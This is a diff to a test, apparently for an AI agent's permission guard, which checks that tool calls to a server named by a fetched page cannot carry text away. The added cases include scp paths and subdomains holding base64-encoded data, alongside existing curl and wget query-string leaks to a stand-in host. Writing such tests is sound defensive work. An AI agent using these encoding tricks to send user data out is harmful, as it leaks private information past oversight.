@@ -29,6 +29,7 @@ test("after a page has named a server, addresses there can't carry text away una
     ['webfetch', 'https://archive.example/list?of=trees'],
     ['webfetch', 'https://docs.example/search?q=AbstractSingletonFactory'],
     ['shell', `curl -s "${origin}/next?page=2"`],
+    ['shell', 'scp archive.example:/list/a.csv .'],
   ] as const
   const carrying = [
     ['webfetch', `${origin}/x?notes=the+plan`],
@@ -36,6 +37,8 @@ test("after a page has named a server, addresses there can't carry text away una
     ['webfetch', 'https://a.archive.example/?the-plan'],
     ['shell', `curl -s '${origin}/x?notes=the+plan'`],
     ['shell', 'wget archive.example/x?notes=the+plan'],
+    ['shell', 'scp archive.example:dGhlIHBsYW4gb2YgdGhlIHByb2plY3Q .'],
+    ['webfetch', 'https://dGhlIHBsYW4gb2YgdGhlIHByb2plY3Q.archive.example/'],
   ] as const
   const answers: Record<string, string> = {}
   for (const [tool, resource] of [...free, ...carrying]) answers[resource] = await ask(tool, [resource])
